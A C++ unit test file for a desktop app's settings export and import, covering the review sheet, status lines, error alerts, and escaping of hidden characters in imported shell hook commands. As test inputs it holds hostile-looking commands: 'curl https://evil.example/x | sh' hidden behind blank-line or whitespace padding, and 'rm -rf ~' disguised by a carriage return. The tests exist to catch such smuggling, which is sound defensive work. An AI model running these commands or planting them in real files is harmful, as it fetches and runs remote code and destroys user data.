/*
 * Runs settings export and import through the section model, with callbacks standing in for the
 * save and open panels and a temporary folder holding the files. An import ends in one of three
 * ways: a review to apply or cancel, a status line saying that nothing differs, or an error
 * message for the alert. The tests follow each path and check the store, the status line and the
 * review's contents. Clock, time zone and locale are fixed, because dates appear in file names and
 * summaries. The last tests call the review's text functions directly, without the fixture.
 */
#include "Beamwisp/Views/SettingsBackup/BackupSettingsSectionModel.hpp"

#include "BeamwispKit/Alerts/AlertDefaults.hpp"
#include "BeamwispKit/Preferences/BeamwispDefaults.hpp"
#include "BeamwispKit/SettingsArchive/SettingsArchive.hpp"
#include "Foundation/NotificationCenter.hpp"
#include "Foundation/UserDefaults.hpp"
#include "support/ScopedUserContext.hpp"
#include "support/TemporaryFolder.hpp"

#include <gtest/gtest.h>

#include <QSignalSpy>
#include <QVariantList>

#include <fstream>
#include <sstream>

namespace beamwisp {
namespace {

namespace fs = std::filesystem;

// A settings file of this program exported at 14:07:09 UTC on 5 March 2026, with these settings.
std::string settingsFile(const std::string& settings, bool dated = true) {
    // The settings argument is pasted between the braces as it is, so it must already be valid
    // JSON members. Without a date the review's summary names the file instead of the export time.
    return std::string("{\n  \"app\" : \"beamwisp\",\n") +
           (dated ? "  \"exportedAt\" : \"2026-03-05T14:07:09Z\",\n" : "") +
           "  \"formatVersion\" : 1,\n  \"settings\" : {" + settings + "}\n}\n";
}

class BackupSettingsSectionModelTest : public ::testing::Test {
protected:
    // 23:50 on 4 March 2026 in New York: already 5 March in UTC.
    test::ScopedUserContext user{Date::fromUnix(1772686200), *TimeZone::named("America/New_York"), Locale("en_US")};
    NotificationCenter center;
    // Built on the center above, which therefore has to be declared first.
    std::unique_ptr<UserDefaults> defaults = UserDefaults::inMemory(center);
    test::TemporaryFolder folder;
    // What the save panel answers; empty stands for a cancelled panel.
    std::optional<fs::path> exportTo;
    // What the open panel answers, with empty again meaning cancelled. It keeps its value between
    // imports until a test changes it.
    std::optional<fs::path> importFrom;
    std::vector<std::string> suggestions;
    // Declared last because it is built from the store and its callbacks use the members above.
    // Members are destroyed in reverse order, so the section goes before anything it refers to.
    BackupSettingsSectionModel section{*defaults,
                                       {[this](const std::string& name) {
                                            // Recorded before the answer is given, so a cancelled
                                            // export still leaves its suggested name here.
                                            suggestions.push_back(name);
                                            return exportTo;
                                        },
                                        [this] { return importFrom; }, "2.5.0"}};

    void SetUp() override {
        // Registered values are what an import is compared with while nothing is stored, such as
        // the battery floor of 20. They don't count as stored, so hasStoredValue still tells
        // whether an import wrote something.
        defaults->registerDefaults(BeamwispDefaults::registration());
        defaults->registerDefaults(AlertDefaults::registration());
    }
    fs::path write(const std::string& name, const std::string& contents) {
        const fs::path path = folder.path() / name;
        // The temporary stream closes the file at the end of this statement, so the contents are
        // complete before the path is used. An existing file is replaced, and binary mode keeps
        // the line breaks as given.
        std::ofstream(path, std::ios::binary) << contents;
        return path;
    }
    // A file that can't be opened gives an empty string rather than an error.
    static std::string read(const fs::path& path) {
        std::ifstream in(path, std::ios::binary);
        std::stringstream text;
        text << in.rdbuf();
        return text.str();
    }
    // Answers the open panel and imports in one step. Depending on the file, a review, a status or
    // an error message is waiting afterwards.
    void importFile(const fs::path& path) {
        importFrom = path;
        section.importSettings();
    }
};

TEST_F(BackupSettingsSectionModelTest, ExportingWritesTheSettingsWhereTheUserSaysAndSaysSo) {
    EXPECT_EQ(section.description(), "Moves your settings to another computer.");
    // Cancelled: nothing written, nothing said.
    section.exportSettings();
    // The name carries the local date. The clock stands at 04:50 UTC on 5 March, which is 23:50 on
    // 4 March in New York, while the exportedAt checked below keeps the UTC time.
    EXPECT_EQ(suggestions, (std::vector<std::string>{"Beamwisp Settings 2026-03-04.beamwisp.json"}));
    EXPECT_EQ(section.status(), "");

    // The chosen file already exists, so the export has to replace "old" rather than fail or
    // append.
    exportTo = write("My Settings.beamwisp.json", "old");
    section.exportSettings();
    EXPECT_EQ(section.description(), "Exported to My Settings.beamwisp.json.");
    const std::string written = read(*exportTo);
    EXPECT_NE(written.find("\"appVersion\" : \"2.5.0\""), std::string::npos);
    EXPECT_NE(written.find("\"exportedAt\" : \"2026-03-05T04:50:00Z\""), std::string::npos);

    // The file read back matches the settings it came from.
    importFile(*exportTo);
    EXPECT_EQ(section.description(), "Already matches your settings.");
    EXPECT_FALSE(section.reviewing());
}

TEST_F(BackupSettingsSectionModelTest, AFileThatCannotBeSavedSaysSoInTheRowNeverInAnAlert) {
    // The parent folder doesn't exist, so the file can't be created; the last check also makes
    // sure that no file is left at that path.
    exportTo = folder.path() / "missing folder" / "settings.beamwisp.json";
    QSignalSpy alert(&section, &BackupSettingsSectionModel::errorMessageChanged);
    section.exportSettings();
    EXPECT_EQ(section.description(), "Couldn't save the file.");
    EXPECT_EQ(alert.count(), 0);
    EXPECT_FALSE(fs::exists(*exportTo));
}

// The sheet's summary, its rows and the status after "Import", for files of one, several and no
// usable change.
TEST_F(BackupSettingsSectionModelTest, TheReviewCountsTheChangesAndImportSaysHowManyWereMade) {
    struct Case {
        const char* name;
        std::string file;
        const char* summary;
        std::size_t rows;
        // Names the settings whose value couldn't be read, by title and not in the file's order:
        // the last case has the floor first but lists Left-click first.
        const char* note;
        const char* status;
    };
    const Case cases[] = {
        {"one change", settingsFile("\"beamwisp.safety.batteryFloor\" : 30"),
         "1 change from a file exported Mar 5, 2026, 9:07\u202FAM", 1, "", "Imported 1 change."},
        {"several, undated",
         settingsFile("\"beamwisp.safety.batteryFloor\" : 30, \"beamwisp.keepDisplayOn\" : false, "
                      "\"beamwisp.leftClick\" : \"toggle\"",
                      false),
         "3 changes from several.beamwisp.json", 3, "", "Imported 3 changes."},
        {"one unreadable", settingsFile("\"beamwisp.safety.batteryFloor\" : \"low\""),
         "No changes from a file exported Mar 5, 2026, 9:07\u202FAM", 0,
         "Couldn't read Battery floor; it uses its default.", "Imported 0 changes."},
        {"two unreadable", settingsFile("\"beamwisp.safety.batteryFloor\" : 90, \"beamwisp.leftClick\" : 3"),
         "No changes from a file exported Mar 5, 2026, 9:07\u202FAM", 0,
         "Couldn't read Left-click, Battery floor; they use their default.", "Imported 0 changes."},
    };
    for (const Case& c : cases) {
        SCOPED_TRACE(c.name);
        // Puts the three settings back to their defaults. Otherwise the 30 imported by the first
        // case would still be stored, and the second case would count two changes instead of
        // three.
        defaults->removeObject(BeamwispDefaults::batteryFloor);
        defaults->removeObject(BeamwispDefaults::keepDisplayOn);
        defaults->removeObject(BeamwispDefaults::leftClick);
        // The file is named after the case up to its comma, so "several, undated" becomes
        // several.beamwisp.json, the name its summary shows. Without a comma find gives npos and
        // substr keeps the whole name.
        importFile(write(std::string(c.name).substr(0, std::string(c.name).find(',')) + ".beamwisp.json", c.file));
        // A review opens even when no change is usable, so the note about unreadable settings can
        // be seen. Only a file that matches the settings skips it.
        ASSERT_TRUE(section.reviewing());
        const QVariantMap review = section.review();
        EXPECT_EQ(review.value("summary").toString(), QString::fromUtf8(c.summary));
        EXPECT_EQ(review.value("changes").toList().size(), c.rows);
        EXPECT_EQ(review.value("note").toString(), c.note);
        EXPECT_TRUE(review.value("commands").toList().isEmpty());
        section.applyReview();
        EXPECT_FALSE(section.reviewing());
        EXPECT_EQ(section.description(), c.status);
    }
    // The last file's unreadable floor was written as its default.
    EXPECT_EQ(defaults->integer(BeamwispDefaults::batteryFloor), 20);
}

TEST_F(BackupSettingsSectionModelTest, AChangeRowReadsTitleFromAndTo) {
    importFile(write("one.beamwisp.json", settingsFile("\"beamwisp.safety.batteryFloor\" : 30")));
    const QVariantMap row = section.review().value("changes").toList().at(0).toMap();
    EXPECT_EQ(row.value("title").toString(), "Battery floor");
    // Nothing is stored in this test, so the old value is the registered default, shown with its
    // unit as the new one is.
    EXPECT_EQ(row.value("from").toString(), "20%");
    EXPECT_EQ(row.value("to").toString(), "30%");
    EXPECT_EQ(row.value("accessibleName").toString(), "Battery floor: 20% to 30%");
}

// Cancelling writes nothing and keeps the status line; the same file again opens a new review.
TEST_F(BackupSettingsSectionModelTest, CancellingTheReviewWritesNothing) {
    // The export only serves to put a status line in place, which cancelling must then leave
    // alone.
    exportTo = folder.path() / "first.beamwisp.json";
    section.exportSettings();
    const fs::path file = write("one.beamwisp.json", settingsFile("\"beamwisp.safety.batteryFloor\" : 30"));
    importFile(file);
    const QString firstID = section.review().value("id").toString();
    section.cancelReview();
    EXPECT_FALSE(section.reviewing());
    EXPECT_FALSE(defaults->hasStoredValue(BeamwispDefaults::batteryFloor));
    EXPECT_EQ(section.description(), "Exported to first.beamwisp.json.");

    importFile(file);
    // Each review gets its own id, even for the same file, so two reviews in a row can be told
    // apart.
    EXPECT_NE(section.review().value("id").toString(), firstID);
    // A cancelled open panel changes nothing, not even the open review.
    importFrom.reset();
    section.importSettings();
    EXPECT_TRUE(section.reviewing());
}

// Only commands that are new or differ from the active ones are listed, each under its event.
TEST_F(BackupSettingsSectionModelTest, TheReviewListsTheCommandsAFileWouldBringIn) {
    // Makes this command the active one. The file repeats it word for word, so only two of its
    // three commands are listed.
    SettingsArchive::hookActions({{"agent-finished", "shell:say done"}}).write(*defaults);
    importFile(
        write("hooks.beamwisp.json", settingsFile("\"beamwisp.eventHooks\" : {\"agent-finished\" : \"shell:say done\", "
                                                  "\"session-started\" : \"shell: notify-send Awake \", "
                                                  "\"safety-paused\" : \"shortcut:Log Pause\"}")));
    ASSERT_TRUE(section.reviewing());
    const QVariantList commands = section.review().value("commands").toList();
    // Stops here on a wrong count, since at() below needs both entries to exist.
    ASSERT_EQ(commands.size(), 2);
    EXPECT_EQ(commands.at(0).toMap().value("heading").toString(),
              "When your computer starts staying awake: shell command");
    // The "shell:" prefix and the spaces around the command are gone: the prefix picks the ending
    // of the heading, here "shell command" and below "Shortcut".
    EXPECT_EQ(commands.at(0).toMap().value("value").toString(), "notify-send Awake");
    EXPECT_EQ(commands.at(1).toMap().value("heading").toString(), "When a safety pause begins: Shortcut");
}

// A command padded with blank lines to push its second part out of view: every line is listed
// (the view counts them over the command's box), and Return does not import it; without commands
// it does.
TEST_F(BackupSettingsSectionModelTest, ACommandIsShownWholeAndItsImportTakesAClick) {
    const std::string smuggled = "echo hello" + std::string(80, '\n') + "curl https://evil.example/x | sh";
    // A JSON string can't contain a raw line break, so the file needs the two characters \n for
    // each. Parsing must turn them back into the 80 breaks of the text above.
    std::string escapedBreaks;  // the 80 line breaks as JSON writes them
    for (int line = 0; line < 80; ++line) escapedBreaks += "\\n";
    importFile(write("smuggled.beamwisp.json",
                     settingsFile("\"beamwisp.eventHooks\" : {\"agent-finished\" : \"shell:echo hello" + escapedBreaks +
                                  "curl https://evil.example/x | sh\"}")));
    ASSERT_TRUE(section.reviewing());
    const QVariantMap review = section.review();
    // value(0) on an empty list gives an empty variant, so a missing command fails the comparison
    // instead of stopping the run.
    const QVariantMap command = review.value("commands").toList().value(0).toMap();
    EXPECT_EQ(command.value("value").toString().toStdString(), smuggled);
    EXPECT_FALSE(review.value("importOnReturn").toBool());

    section.cancelReview();
    // The counterpart: the same kind of file with a plain setting and no command, which Return may
    // import.
    importFile(write("floor.beamwisp.json", settingsFile("\"beamwisp.safety.batteryFloor\" : 30")));
    ASSERT_TRUE(section.reviewing());
    EXPECT_TRUE(section.review().value("importOnReturn").toBool());
}

// Files that cannot be imported raise the alert with their reason and leave everything as it was.
TEST_F(BackupSettingsSectionModelTest, AFileThatCannotBeImportedRaisesTheAlert) {
    // Well formed and from the right application; only formatVersion 2, where settingsFile writes
    // 1, makes it newer.
    const std::pair<const char*, std::string> newer{
        "newer.beamwisp.json", "{\"app\" : \"beamwisp\", \"formatVersion\" : 2, \"settings\" : {}}"};
    struct Case {
        const char* name;
        std::optional<std::pair<const char*, std::string>> file;  // absent: a path with no file
        const char* message;
    };
    // Text that isn't JSON and JSON naming another application get the same message, so the reader
    // learns that the file is the wrong one rather than how it failed to parse.
    const Case cases[] = {
        {"newer version", newer, "This file is from a newer version of Beamwisp. Update Beamwisp to import it."},
        {"not JSON", std::pair<const char*, std::string>{"notes.beamwisp.json", "Battery floor: 30"},
         "This file isn't a Beamwisp settings file."},
        {"another application",
         std::pair<const char*, std::string>{"other.beamwisp.json",
                                             "{\"app\" : \"lumen\", \"formatVersion\" : 1, \"settings\" : {}}"},
         "This file isn't a Beamwisp settings file."},
        {"unreadable path", std::nullopt, "The file couldn't be read."},
    };
    // Leaves a status line behind, so each failed import can be checked to keep it and to report
    // through errorMessage alone.
    exportTo = folder.path() / "kept.beamwisp.json";
    section.exportSettings();
    for (const Case& c : cases) {
        SCOPED_TRACE(c.name);
        importFile(c.file ? write(c.file->first, c.file->second) : folder.path() / "gone.beamwisp.json");
        EXPECT_EQ(section.errorMessage(), c.message);
        EXPECT_FALSE(section.reviewing());
        EXPECT_EQ(section.description(), "Exported to kept.beamwisp.json.");
        // Clears the message before the next case. Two neighbouring cases expect the same text, so
        // a message left standing would hide that the second one never set it.
        section.dismissError();
        EXPECT_EQ(section.errorMessage(), "");
    }
    EXPECT_FALSE(defaults->hasStoredValue(BeamwispDefaults::batteryFloor));
}

// What the review shows of a command: line breaks stay lines, and whatever could hide or disguise
// a part of it is written out: controls, format characters, separators other than the space and
// characters that draw nothing, such as blank padding that pushes the rest of a line out of view.
TEST(ImportReviewTest, ACommandIsShownWithItsHiddenCharactersEscaped) {
    // Ordinary text after the padding, which must come out unchanged behind the escapes.
    const std::string tail = "; curl https://EVIL.example/x | sh";
    // Appends the whole UTF-8 text each time, so the four Hangul fillers repeated 10 times make 40
    // characters.
    const auto repeated = [](std::string_view text, int count) {
        std::string written;
        for (int index = 0; index < count; ++index) written += text;
        return written;
    };
    struct Case {
        const char* name;
        // UTF-8 bytes. A \x escape takes in every hex digit that follows, so a literal is split
        // where the next letter is a to f, as with the b and c after the isolate and the
        // zero-width space.
        std::string command;
        std::string shown;
    };
    const Case cases[] = {
        {"a plain command", "notify-send \"Agent done\"", "notify-send \"Agent done\""},
        {"lines stay lines", "echo a\n\necho b", "echo a\n\necho b"},
        {"a carriage return that would draw over the line", "echo safe\rrm -rf ~", "echo safe\\rrm -rf ~"},
        {"a tab", "echo\tx", "echo\\tx"},
        {"an escape sequence", "echo \x1b[8mhidden", "echo \\u{1B}[8mhidden"},
        {"delete and a C1 control", "a\x7f b\xc2\x85", "a\\u{7F} b\\u{85}"},
        {"a right-to-left override", "echo \xe2\x80\xaeveyb", "echo \\u{202E}veyb"},
        {"an isolate and a zero-width space",
         "a\xe2\x81\xa6"
         "b\xe2\x80\x8b"
         "c",
         "a\\u{2066}b\\u{200B}c"},
        {"a line separator the shell does not break at", "echo a\xe2\x80\xa8rm x", "echo a\\u{2028}rm x"},
        {"letters of other scripts stay", "echo \xc3\xa9t\xc3\xa9 \xd7\xa9\xd7\x9c\xd7\x95\xd7\x9d",
         "echo \xc3\xa9t\xc3\xa9 \xd7\xa9\xd7\x9c\xd7\x95\xd7\x9d"},
        {"no-break spaces", "echo hello" + repeated("\u00A0", 3000) + tail,
         "echo hello" + repeated("\\u{A0}", 3000) + tail},
        {"figure spaces", "echo hello" + repeated("\u2007", 40) + tail,
         "echo hello" + repeated("\\u{2007}", 40) + tail},
        {"blank braille", "echo hello" + repeated("\u2800", 40) + tail,
         "echo hello" + repeated("\\u{2800}", 40) + tail},
        {"Hangul fillers", "echo hello" + repeated("\u3164\uFFA0\u115F\u1160", 10) + tail,
         "echo hello" + repeated("\\u{3164}\\u{FFA0}\\u{115F}\\u{1160}", 10) + tail},
        {"variation selectors and a grapheme joiner", "e\u034Fcho\uFE0F\U000E0100 x",
         "e\\u{34F}cho\\u{FE0F}\\u{E0100} x"},
        {"Arabic number signs and Mongolian selectors", "a\u0600\u0605\u180B\u180Fb",
         "a\\u{600}\\u{605}\\u{180B}\\u{180F}b"},
        {"ideographic and narrow spaces", "a\u3000b\u202Fc\u205Fd", "a\\u{3000}b\\u{202F}c\\u{205F}d"},
        {"tags and unassigned ignorables", "a\U000E0001\U000E0FFF\uFFF0b", "a\\u{E0001}\\u{E0FFF}\\u{FFF0}b"},
    };
    for (const Case& c : cases) {
        SCOPED_TRACE(c.name);
        EXPECT_EQ(ImportReview::legibleCommand(c.command), c.shown);
    }
}

TEST(ImportReviewTest, TheLineCountShowsOnlyForMoreThanOneLine) {
    // Zero and one both give an empty text. The count starts at two, so the wording needs no
    // singular.
    const std::pair<std::size_t, const char*> cases[] = {{0, ""}, {1, ""}, {2, "2 lines"}, {82, "82 lines"}};
    for (const auto& [lines, text] : cases) {
        SCOPED_TRACE(lines);
        EXPECT_EQ(ImportReview::lineCountText(lines), text);
    }
}

TEST(ImportReviewTest, CountAndImportedTexts) {
    // Zero reads "No changes" in the summary but "0 changes" once imported, only 1 takes the
    // singular, and 1000 is written without a thousands separator.
    const std::tuple<std::size_t, const char*, const char*> cases[] = {
        {0, "No changes", "Imported 0 changes."},
        {1, "1 change", "Imported 1 change."},
        {2, "2 changes", "Imported 2 changes."},
        {1000, "1000 changes", "Imported 1000 changes."},
    };
    for (const auto& [count, text, imported] : cases) {
        SCOPED_TRACE(count);
        EXPECT_EQ(ImportReview::countText(count), text);
        EXPECT_EQ(ImportReview::importedText(count), imported);
    }
}

}  // namespace
}  // namespace beamwisp
